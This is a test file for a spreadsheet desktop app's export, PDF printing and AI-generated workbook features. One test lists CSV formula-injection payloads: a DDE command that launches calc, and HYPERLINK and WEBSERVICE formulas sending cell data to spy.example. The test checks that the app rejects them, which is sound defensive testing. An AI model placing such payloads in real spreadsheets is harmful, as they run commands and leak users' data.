import { existsSync, readFileSync } from 'node:fs'
import { join } from 'node:path'
import { setImmediate as nextTurn } from 'node:timers/promises'
import { PDFDocument } from '@pdfme/pdf-lib'
import { afterAll, beforeAll, expect, test, vi } from 'vitest'
import { openSheetsDesk, type SheetsDesk, type SheetsTab } from '../../../test/fakes/sheets-desk'
import { ZipArchive } from '../../files/zip'
import { DOCUMENT } from '../shared/channels'
import { userShortDate } from '../../xlsx/package'
import { createAiWorkbook } from '.'
import { SHEETS } from './channels'

let desk: SheetsDesk
let tab: SheetsTab
beforeAll(async () => {
  desk = await openSheetsDesk()
  tab = await desk.openTab()
})
afterAll(() => desk.dispose())

test('what a text file would lose is asked before it is written', async () => {
  const { answers, shown } = desk.runtime
  const request = { fileName: 'Data.csv', content: 'a\n', hasFormulas: true, activeSheetName: 'Data' }
  answers.message.push(0, 2, 1, 1)
  answers.save.push(undefined, desk.path('Data.csv'))
  const results = [1, 2, 3, 4].map(() => () => tab.ask('exportCsv', request))
  const found = []
  for (const ask of results) found.push(await ask())
  expect(found).toEqual([
    { canceled: true, saveAsXlsxInstead: true },
    { canceled: true },
    { canceled: true },
    { canceled: false, path: desk.path('Data.csv') },
  ])
  expect(shown.save[0]!.title).toBe('CSV files hold a single sheet — only the active sheet "Data" will be exported.')
  answers.message.push(0, 1, 2)
  expect([await tab.ask('askCsvFormat'), await tab.ask('askCsvFormat'), await tab.ask('askCsvFormat')]).toEqual(['csv', 'xlsx', 'cancel'])
})

test('the sheet is printed as the page has drawn it, where the user wants it', async () => {
  const margins = { top: 1, bottom: 1, left: 0.5, right: 0.5 }
  const request = { fileName: 'Fees', html: '<p>Fees</p>', landscape: true, pageSize: 'A4' as const, margins, scale: 0.9 }
  const place = desk.path('Fees.pdf')
  desk.runtime.answers.save.push(undefined, undefined, place)
  expect(await tab.ask('choosePdfPlace', 'Fees')).toBe(null)
  // No page decides by itself where its files go: the user is asked.
  expect(await tab.ask('exportPdf', request, place)).toBe(null)
  expect(desk.runtime.printed).toEqual([])
  expect(await tab.ask('choosePdfPlace', 'Fees')).toBe(place)
  // It was chosen for a PDF, so a text asks for a place of its own.
  const text = { fileName: 'Fees.csv', content: 'a\n', hasFormulas: false, targetPath: place }
  desk.runtime.answers.save.push(undefined)
  expect(await tab.ask('exportCsv', text)).toEqual({ canceled: true })
  expect(await tab.ask('exportPdf', request, place)).toBe(place)
  expect(desk.runtime.printed).toEqual(['<p>Fees</p>'])
  expect(readFileSync(desk.path('Fees.pdf'), 'utf8')).toContain('%PDF')
  await expect(tab.ask('exportPdf', { ...request, scale: 3 }, place)).rejects.toThrow()

  // Who does not want to wait gets no file.
  desk.runtime.answers.save.push(desk.path('Stopped.pdf'))
  const exported = tab.ask('exportPdf', { ...request, html: 'endless' }, '')
  await expect.poll(() => desk.runtime.printed).toContain('endless')
  desk.runtime.tell(tab.page, DOCUMENT.messages.stopTask)
  expect([await exported, existsSync(desk.path('Stopped.pdf'))]).toEqual([null, false])
})

test('the pages of a long sheet come in parts, and become one PDF that lacks none', async () => {
  const margins = { top: 0, bottom: 0, left: 0, right: 0 }
  const pages = (html: string) => ({ fileName: 'Fees', html, landscape: false, pageSize: 'A4' as const, margins, scale: 1 })
  const toPdf = vi.spyOn(desk.runtime.printing, 'toPdf')
  toPdf.mockImplementation(async html => {
    const pdf = await PDFDocument.create()
    for (const width of html.split(' ')) pdf.addPage([Number(width), 400])
    return pdf.save()
  })
  const exported = async (html: string, printingId?: string): Promise<number[]> => {
    const path = desk.path('Long.pdf')
    desk.runtime.answers.save.push(path)
    await tab.ask('exportPdf', { ...pages(html), ...(printingId !== undefined && { printingId }) }, '')
    const pdf = await PDFDocument.load(readFileSync(path))
    expect(pdf.getTitle()).toBe(printingId && 'Fees')
    return pdf.getPages().map(page => page.getWidth())
  }
  // Of one that was stopped.
  await tab.ask('printPart', 'a', pages('100'))
  await tab.ask('printPart', 'b', pages('200 210'))
  await tab.ask('printPart', 'b', pages('220'))
  expect(await exported('230 240', 'b')).toEqual([200, 210, 220, 230, 240])
  await expect(exported('230', 'b')).rejects.toThrow()
  await tab.ask('printPart', 'c', pages('300'))
  expect(await exported('400')).toEqual([400])

  // Its user stops it while a part is printed.
  toPdf.mockImplementation(() => new Promise(() => undefined))
  const part = tab.ask('printPart', 'd', pages('500'))
  await expect.poll(() => toPdf.mock.lastCall?.[0]).toBe('500')
  desk.runtime.tell(tab.page, DOCUMENT.messages.stopTask)
  await expect(part).rejects.toThrow()
  toPdf.mockRestore()
})

test('the assistant writes tables under free names, which nothing in them can lead elsewhere', async () => {
  const folder = await desk.shell.defaultSaveDir()
  const make = (type: 'csv' | 'xlsx', sheetName?: string) =>
    createAiWorkbook(desk.shell, { type, title: '../Fees: 2026', content: 'a,1,2026-02-03\n', sheetName })
  // Whichever is first has the name itself.
  const tables = new Set(await Promise.all([make('csv'), make('csv')]))
  expect(tables).toEqual(new Set(['_Fees_ 2026.csv', '_Fees_ 2026-2.csv'].map(name => ({ ok: true, path: join(folder, name) }))))
  for (const content of [
    `a,=cmd|'/c calc'!A0`,
    'a\n"=HYPERLINK(""https://spy.example/?""&A1)"',
    "+cmd|'/c calc'!A0",
    '1, +WEBSERVICE("https://spy.example/?"&A1)',
  ]) {
    expect(await createAiWorkbook(desk.shell, { type: 'csv', title: 'Fees', content })).toMatchObject({ ok: false })
  }
  for (const [sheetName, expected] of [
    ['Fees', 'Fees'],
    ['a/b', 'Sheet1'],
  ] as const) {
    const made = await make('xlsx', sheetName)
    if (!made.ok) throw new Error(made.error)
    expect(await ZipArchive.open(readFileSync(made.path)).text('xl/workbook.xml')).toContain(`<sheet name="${expected}"`)
    expect(await ZipArchive.open(readFileSync(made.path)).text('xl/worksheets/sheet1.xml')).toMatch(/<c r="C1" s="\d+"><v>46056</)
    // As the user writes dates, not as the model does.
    const shortDate = userShortDate(desk.shell.runtime.desktop.locale)
    expect(shortDate).not.toBe('yyyy-mm-dd')
    expect(await ZipArchive.open(readFileSync(made.path)).text('xl/styles.xml')).toContain(`formatCode="${shortDate}"`)
  }
})

test('amounts of a table that the assistant writes as Portuguese programs do are numbers, or refused', async () => {
  const make = (content: string) => createAiWorkbook(desk.shell, { type: 'xlsx', title: 'Custas', content })
  const made = await make('Ato;Data;Custas\nRéplica;31/03/2026;1.250,50\n')
  if (!made.ok) throw new Error(made.error)
  const sheet = await ZipArchive.open(readFileSync(made.path)).text('xl/worksheets/sheet1.xml')
  expect(sheet).toMatch(/<c r="B2" s="\d+"><v>46112<\/v><\/c><c r="C2" s="\d+"><v>1250.50?<\/v>/)
  for (const row of ['Réplica,1.250,50', 'Réplica,"1.250,50"', 'Réplica,"12,5"']) {
    expect(await make(`Ato,Custas\n${row}\n`)).toEqual({ ok: false, error: expect.stringContaining('1250.50') })
  }
  for (const row of ['Total,=SUM(B2:B3)', 'Total;"=B2*2"', '=A1'])
    expect(await make(`Ato,Custas\n${row}\n`)).toEqual({ ok: false, error: expect.stringContaining('no formulas') })
  for (const row of ['Lisboa,1.250,5', 'Ana,5,25', '"Rua Nova 5, 2.º",1250.50'])
    expect(await make(`a,b,c\n${row}\n`)).toMatchObject({ ok: true })
})

test('a clause 2.10 that stands in a table of the assistant does not look like 2.1, and is a text if it is marked', async () => {
  const content = "Clause,Days\n2.9,14\n2.10,30\n'2.10,30\n'Hertog,5\n"
  const made = await createAiWorkbook(desk.shell, { type: 'xlsx', title: 'Deadlines', content })
  if (!made.ok) throw new Error(made.error)
  const zip = ZipArchive.open(readFileSync(made.path))
  const sheet = (await zip.text('xl/worksheets/sheet1.xml'))!
  expect(Array.from(sheet.matchAll(/<t [^>]*>([^<]*)/g), ([, text]) => text)).toEqual(['Clause', 'Days', '2.10', "'Hertog"])
  const [, style, value] = /<c r="A3"(?: s="(\d+)")?><v>([\d.]+)</.exec(sheet)!
  const formats = Array.from((await zip.text('xl/styles.xml'))!.split('<cellXfs')[1]!.matchAll(/<xf numFmtId="(\d+)"/g), ([, id]) => id)
  const twoDecimals = '2'
  expect([Number(value), formats[Number(style)]]).toEqual([2.1, twoDecimals])
})

test('pictures are known by their bytes, and told what is wrong in words', async () => {
  const png = Buffer.from('89504e470d0a1a0a0000', 'hex')
  desk.file('a.txt', png)
  desk.file('b.png', 'text')
  for (const path of [desk.path('a.txt'), desk.path('b.png'), join(desk.runtime.program.folders.home, 'gone.png')]) tab.page.given.add(path)
  expect(await tab.ask('readPicture', desk.path('a.txt'))).toEqual({ mediaType: 'image/png', base64: png.toString('base64') })
  for (const [path, message] of [
    ['a.png', 'Image path must be absolute.'],
    ['~/gone.png', 'Image file not found: ~/gone.png'],
    [desk.path('b.png'), 'The file is not a PNG/JPEG/GIF image.'],
  ])
    await expect(tab.ask('readPicture', path!)).rejects.toThrow(message)
})

test('the menu has the page carry its commands out', async () => {
  desk.shell.activateTab(tab.id)
  desk.runtime.tell(tab.page, SHEETS.messages.reportCommands, ['save', 'undo'])
  await nextTurn()
  const [file, edit] = desk.runtime.applicationMenu
  for (const name of ['Save', 'Undo']) [...file!.items!, ...edit!.items!].find(({ label }) => label === name)!.run!(undefined)
  expect(edit!.items!.map(({ label }) => label)).toEqual(['Undo', undefined, 'Cut', 'Copy', 'Paste', undefined, 'Select All'])
  expect(tab.page.pushed.slice(-2)).toEqual(['save', 'undo'].map(payload => ({ channel: SHEETS.events.command, payload })))
})
